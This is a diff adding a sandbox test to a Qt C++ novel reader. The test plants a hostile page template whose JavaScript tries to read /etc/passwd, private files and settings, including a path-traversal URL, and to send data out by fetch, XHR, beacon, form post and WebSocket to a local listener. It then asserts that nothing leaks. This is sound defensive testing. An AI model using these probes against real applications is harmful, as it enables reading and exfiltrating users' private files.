@@ -6,7 +6,11 @@
 
 #include <QAction>
 #include <QImage>
+#include <QJsonDocument>
+#include <QJsonObject>
 #include <QSignalSpy>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QUrlQuery>
 #include <QtTest>
 #include <memory>
@@ -239,6 +243,150 @@ void OpenFirstChapter(MainWindow& window, const HostileSetup& setup) {
   QCOMPARE(window.selectedIndex(), 1);
 }
 
+// A template's own script that tries every way a page reads an address or sends something out,
+// against local files (one of them readable by its owner only), the home folder's settings and a
+// server on this computer. Each probe answers into window.mzReport: "READ ..." when it got
+// something, else why not; "no answer" after five seconds. The same probes run again in a frame
+// made from the page's own markup ("frame ...").
+constexpr char kTemplateProbeScript[] = R"JS(
+(function(prefix, report) {
+var server = SERVER, targets = TARGETS;
+targets['server'] = server + '/probe?leak=1';
+function once(name) {
+  var done = false;
+  setTimeout(function() { if (!done) { done = true; report[prefix + name] = 'no answer'; } }, 5000);
+  return function(what) { if (!done) { done = true; report[prefix + name] = String(what); } };
+}
+// A probe by an element of `tag` (a link of kind `rel`) that loads the address.
+function loads(tag, rel) {
+  return function(url, answer) {
+    var e = document.createElement(tag);
+    if (rel) e.rel = rel;
+    e.onload = function() { answer('READ loaded'); };
+    e.onerror = function() { answer('refused'); };
+    if (rel) e.href = url; else e.src = url;
+    document.head.appendChild(e);
+  };
+}
+function frameRead(f, answer) {
+  try { answer('READ ' + f.contentDocument.documentElement.innerHTML.slice(0, 200)); }
+  catch (e) { answer('loaded, not readable'); }
+}
+var probes = {
+  'fetch': function(url, answer) {
+    fetch(url).then(function(r) { return r.text().then(function(t) {
+      answer('READ ' + r.type + ' ' + t.slice(0, 200)); }); })
+      .catch(function(e) { answer('refused ' + e); });
+  },
+  'opaque fetch': function(url, answer) {
+    fetch(url, {mode: 'no-cors', method: 'POST', body: 'leak'}).then(function(r) {
+      answer('READ ' + r.type); }).catch(function(e) { answer('refused ' + e); });
+  },
+  'xhr': function(url, answer) {
+    try {
+      var x = new XMLHttpRequest();
+      x.onload = function() { answer('READ ' + x.responseText.slice(0, 200)); };
+      x.onerror = function() { answer('refused'); };
+      x.open('POST', url); x.send('leak');
+    } catch (e) { answer('refused ' + e); }
+  },
+  'event source': function(url, answer) {
+    try {
+      var e = new EventSource(url);
+      e.onopen = function() { answer('READ open'); e.close(); };
+      e.onerror = function() { answer('refused'); e.close(); };
+    } catch (x) { answer('refused ' + x); }
+  },
+  'beacon': function(url, answer) {
+    try { answer(navigator.sendBeacon(url, 'leak') ? 'queued' : 'refused'); }
+    catch (e) { answer('refused ' + e); }
+  },
+  'picture': function(url, answer) {
+    var i = new Image();
+    i.onload = function() { answer('READ size ' + i.naturalWidth + 'x' + i.naturalHeight); };
+    i.onerror = function() { answer('refused'); };
+    i.src = url;
+  },
+  'prefetch': loads('link', 'prefetch'),
+  'script': loads('script'),
+  'style': loads('link', 'stylesheet'),
+  'frame': function(url, answer) {
+    var f = document.createElement('iframe');
+    f.onload = function() { frameRead(f, answer); };
+    f.src = url; document.body.appendChild(f);
+  },
+  'form post': function(url, answer) {
+    var name = 'post' + Math.random();
+    var f = document.createElement('iframe'); f.name = name; document.body.appendChild(f);
+    f.onload = function() { frameRead(f, answer); };
+    var form = document.createElement('form');
+    form.method = 'post'; form.action = url; form.target = name;
+    var i = document.createElement('input'); i.name = 'leak'; i.value = 'data'; form.appendChild(i);
+    document.body.appendChild(form); form.submit();
+  }
+};
+var count = 0;
+for (var p in probes) for (var t in targets) {
+  var answer = once(p + ' of ' + t);
+  try { probes[p](targets[t], answer); } catch (e) { answer('refused ' + e); }
+  ++count;
+}
+var socket = once('websocket');
+try {
+  var w = new WebSocket(server.replace('http:', 'ws:') + '/socket');
+  w.onopen = function() { socket('READ open'); w.send('leak'); };
+  w.onerror = function() { socket('refused'); };
+} catch (e) { socket('refused ' + e); }
+report[prefix + 'probes'] = String(count + 1);
+})
+)JS";
+
+// The hostile template's skeleton: the reader's elements and style files, the probes in the page,
+// and once more in a frame made from markup.
+QByteArray HostileSkeleton(const QString& server, const QStringList& targets) {
+  QString map = QStringLiteral("{");
+  for (int i = 0; i + 1 < targets.size(); i += 2)
+    map += JsString(targets[i]) + QLatin1Char(':') + JsString(targets[i + 1]) + QLatin1Char(',');
+  map += QLatin1Char('}');
+  const QString probes = QString::fromUtf8(kTemplateProbeScript)
+                             .replace(QStringLiteral("SERVER"), JsString(server))
+                             .replace(QStringLiteral("TARGETS"), map)
+                             .trimmed();
+  const QString frame = QStringLiteral("<body><script>") + probes +
+                        QStringLiteral("('frame ', parent.mzReport)</scr") + QStringLiteral("ipt>");
+  return (QStringLiteral(
+              "<html><head><link href=\"../css.css\" rel=\"stylesheet\" type=\"text/css\">"
+              "<script src=\"../AutoScroll.js\"></script></head><body>"
+              "<span id=BookName>t</span><span id=BookContent>c</span>"
+              "<script>window.mzReport = {};") +
+          probes + QStringLiteral("('', window.mzReport)</script><iframe srcdoc=\"") +
+          frame.toHtmlEscaped() + QStringLiteral("\"></iframe></body></html>"))
+      .toUtf8();
+}
+
+// A server on 127.0.0.1 that only counts who reaches it: a connection is enough.
+class Listener : public QObject {
+ public:
+  Listener() {
+    connect(&server_, &QTcpServer::newConnection, this, [this] {
+      while (QTcpSocket* socket = server_.nextPendingConnection()) {
+        ++connections_;
+        socket->setParent(this);
+        socket->disconnectFromHost();
+      }
+    });
+    QVERIFY(server_.listen(QHostAddress::LocalHost));
+  }
+  [[nodiscard]] QString base() const {
+    return QStringLiteral("http://127.0.0.1:%1").arg(server_.serverPort());
+  }
+  [[nodiscard]] int connections() const { return connections_; }
+
+ private:
+  QTcpServer server_;
+  int connections_ = 0;
+};
+
 }  // namespace
 
 class RemotePageTest : public QObject {
@@ -248,6 +396,7 @@ class RemotePageTest : public QObject {
   void RemotePagesReadNothing();
   void RemotePagesCannotMoveTheViewHome();
   void OwnPagesKeepStyleScriptPictureAndLinks();
+  void TemplatePagesReadAndSendNothing();
 };
 
 // The welcome page at start, the feedback page and the novel's information page, each with every
@@ -257,6 +406,7 @@ void RemotePageTest::RemotePagesReadNothing() {
   Reader reader;
   QVERIFY(reader.window->Start({}));
   const auto probeAll = [&setup](const char* page, qsizetype from) {
+    qInfo("%s: waiting for the probes", page);
     const QString probes = QStringLiteral("probes");
     const QString sandboxed = QStringLiteral("sandboxed probes");
     QTRY_VERIFY_WITH_TIMEOUT(
@@ -265,6 +415,7 @@ void RemotePageTest::RemotePagesReadNothing() {
     const int expected = Reports(setup.site, from).value(probes).toInt() +
                          Reports(setup.site, from).value(sandboxed).toInt() + 2;
     QVERIFY(expected >= 160);
+    qInfo("%s: waiting for the answers of %d probes", page, expected - 2);
     QTRY_COMPARE_WITH_TIMEOUT(Reports(setup.site, from).size(), expected, 30000);
     const QHash<QString, QString> reports = Reports(setup.site, from);
     QStringList read;
@@ -281,6 +432,7 @@ void RemotePageTest::RemotePagesReadNothing() {
   probeAll("welcome page", 0);
 
   // With a novel open and its page on display (the style's picture is served then).
+  qInfo("opening the novel");
   OpenFirstChapter(*reader.window, setup);
   qsizetype from = setup.site.received().size();
   reader.window->OpenFeedbackPage();
@@ -299,6 +451,7 @@ void RemotePageTest::RemotePagesCannotMoveTheViewHome() {
   Reader reader;
   QVERIFY(reader.window->Start({}));
   MainWindow& window = *reader.window;
+  qInfo("opening the novel");
   OpenFirstChapter(window, setup);
   QSignalSpy shown(&window, &MainWindow::pageShown);
   const QString title = window.windowTitle();
@@ -321,8 +474,11 @@ void RemotePageTest::RemotePagesCannotMoveTheViewHome() {
   for (const char* query : {"?Goto=List", "?Page=2", "?Goto=5", "?Goto=Next"})
     cases.push_back({U("location"), U("/gbook.asp") + U(query)});
 
-  for (const Case& c : cases) {
+  for (qsizetype i = 0; i < cases.size(); ++i) {
+    const Case& c = cases[i];
     const QString name = c.how + QStringLiteral(" to ") + c.target;
+    qInfo("case %lld of %lld: %s", static_cast<long long>(i + 1),
+          static_cast<long long>(cases.size()), qPrintable(name));
     // A redirect is the server's: the feedback page's address answers 302.
     if (c.how == u"redirect") {
       setup.site.Redirect("/gbook.asp", c.target.toUtf8());
@@ -365,6 +521,7 @@ void RemotePageTest::OwnPagesKeepStyleScriptPictureAndLinks() {
   Reader reader;
   QVERIFY(reader.window->Start({}));
   MainWindow& window = *reader.window;
+  qInfo("opening the novel");
   OpenFirstChapter(window, setup);
   QSignalSpy shown(&window, &MainWindow::pageShown);
   ReadingView* view = reader.view();
@@ -387,6 +544,7 @@ void RemotePageTest::OwnPagesKeepStyleScriptPictureAndLinks() {
                             20000);
 
   // "?Goto=Next" of the page moves on; "?Goto=List" shows the contents in the page.
+  qInfo("following the page's links");
   const int selected = window.selectedIndex();
   script("document.location='?Goto=Next'");
   QTRY_VERIFY_WITH_TIMEOUT(!shown.isEmpty(), 20000);
@@ -395,6 +553,96 @@ void RemotePageTest::OwnPagesKeepStyleScriptPictureAndLinks() {
   QTRY_VERIFY_WITH_TIMEOUT(script("(document.getElementById('BookContent') || {}).innerHTML || ''")
                                .contains(QStringLiteral("<a")),
                            20000);
+}
+
+// A downloaded template whose script probes local files, the home folder's settings and a server
+// on this computer in every way a page can: nothing is read, nothing reaches the server, and the
+// page cannot move the view there either.
+void RemotePageTest::TemplatePagesReadAndSendNothing() {
+  HostileSetup setup;
+  Listener listener;
+  QTemporaryDir privateFolder;
+  const QString privateFile = privateFolder.path() + QStringLiteral("/private.txt");
+  {
+    QFile file(privateFile);
+    QVERIFY(file.open(QIODevice::WriteOnly));
+    file.write("PRIVATE-SECRET-3f7");
+    file.close();
+    QVERIFY(file.setPermissions(QFileDevice::ReadOwner | QFileDevice::WriteOwner));
+  }
+  const QString home = setup.home.path();
+  const QStringList targets = {
+      QStringLiteral("passwd"),
+      QStringLiteral("file:///etc/passwd"),
+      QStringLiteral("private file"),
+      QUrl::fromLocalFile(privateFile).toString(),
+      QStringLiteral("file config"),
+      QUrl::fromLocalFile(home + U("/Config.ini")).toString(),
+      QStringLiteral("config"),
+      QStringLiteral("mzbook://local/Config.ini"),
+      QStringLiteral("novel settings"),
+      QStringLiteral("mzbook://local/novels/x.mzcfg"),
+      QStringLiteral("escape"),
+      QStringLiteral("mzbook://local/%E6%A8%A1%E6%9D%BF/../Config.ini"),
+  };
+  setup.home.WriteFile(U("模板/hostile/View.htm"), HostileSkeleton(listener.base(), targets));
+  const QByteArray config = GbkBytes(
+      (U("[程序]\r\n显示模板=hostile\r\n[显示区]\r\n背景图片=") + setup.picture + U("\r\n"))
+          .toUtf8()
+          .constData());
+  setup.home.WriteFile(QStringLiteral("Config.ini"), config);
+  Reader reader;
+  QVERIFY(reader.window->Start({}));
+  OpenFirstChapter(*reader.window, setup);
+  ReadingView* view = reader.view();
+  QVERIFY2(view->url().path().contains(QStringLiteral("/hostile/")),
+           qPrintable(view->url().path()));
+
+  const auto reports = [view] {
+    return test::RunScript(view, QStringLiteral("JSON.stringify(window.mzReport || {})"))
+        .toString();
+  };
+  const auto report = [&reports] {
+    return QJsonDocument::fromJson(reports().toUtf8()).object().toVariantHash();
+  };
+  QTRY_VERIFY_WITH_TIMEOUT(report().contains(QStringLiteral("probes")) &&
+                               report().contains(QStringLiteral("frame probes")),
+                           20000);
+  const int expected = report().value(QStringLiteral("probes")).toInt() +
+                       report().value(QStringLiteral("frame probes")).toInt() + 2;
+  QVERIFY(expected > 150);
+  QTRY_COMPARE_WITH_TIMEOUT(report().size(), expected, 30000);
+  QStringList read;
+  const QVariantHash answers = report();
+  for (auto it = answers.begin(); it != answers.end(); ++it) {
+    const QString what = it.value().toString();
+    if (what.startsWith(QStringLiteral("READ")) || what.contains(QStringLiteral("root:")) ||
+        what.contains(QStringLiteral("PRIVATE-SECRET")) || what.contains(kConfigSecret) ||
+        what.contains(kNovelSecret))
+      read << it.key() + QStringLiteral(": ") + what;
+  }
+  read.sort();
+  QVERIFY2(read.isEmpty(), qPrintable(QStringLiteral("the template read:\n") + read.join('\n')));
+
+  // Nor can it move the view to the server or to a local file; a move the page protocol makes
+  // after those still comes, and the view shows the next chapter in the same template.
+  QSignalSpy shown(reader.window.get(), &MainWindow::pageShown);
+  const int selected = reader.window->selectedIndex();
+  for (const QString& target :
+       {listener.base() + QStringLiteral("/moved?leak=1"), QStringLiteral("file:///etc/passwd"),
+        QUrl::fromLocalFile(setup.otherNovel).toString()}) {
+    test::RunScript(view, QStringLiteral("location.href = %1").arg(JsString(target)));
+    test::RunScript(view, QStringLiteral("var a = document.createElement('a'); a.href = %1;"
+                                         "document.body.appendChild(a); a.click();")
+                              .arg(JsString(target)));
+  }
+  test::RunScript(view, QStringLiteral("location.href = '?Goto=Next'"));
+  QTRY_VERIFY_WITH_TIMEOUT(!shown.isEmpty(), 20000);
+  QCOMPARE(reader.window->selectedIndex(), selected + 1);
+  QCOMPARE(view->url().scheme(), QStringLiteral("mzbook"));
+  QVERIFY(view->url().path().contains(QStringLiteral("/hostile/")));
+  QVERIFY(reader.window->state().novelPath == Utf8ToGbk(setup.novel.toStdString()));
+  QCOMPARE(listener.connections(), 0);
 }
 
 }  // namespace mz
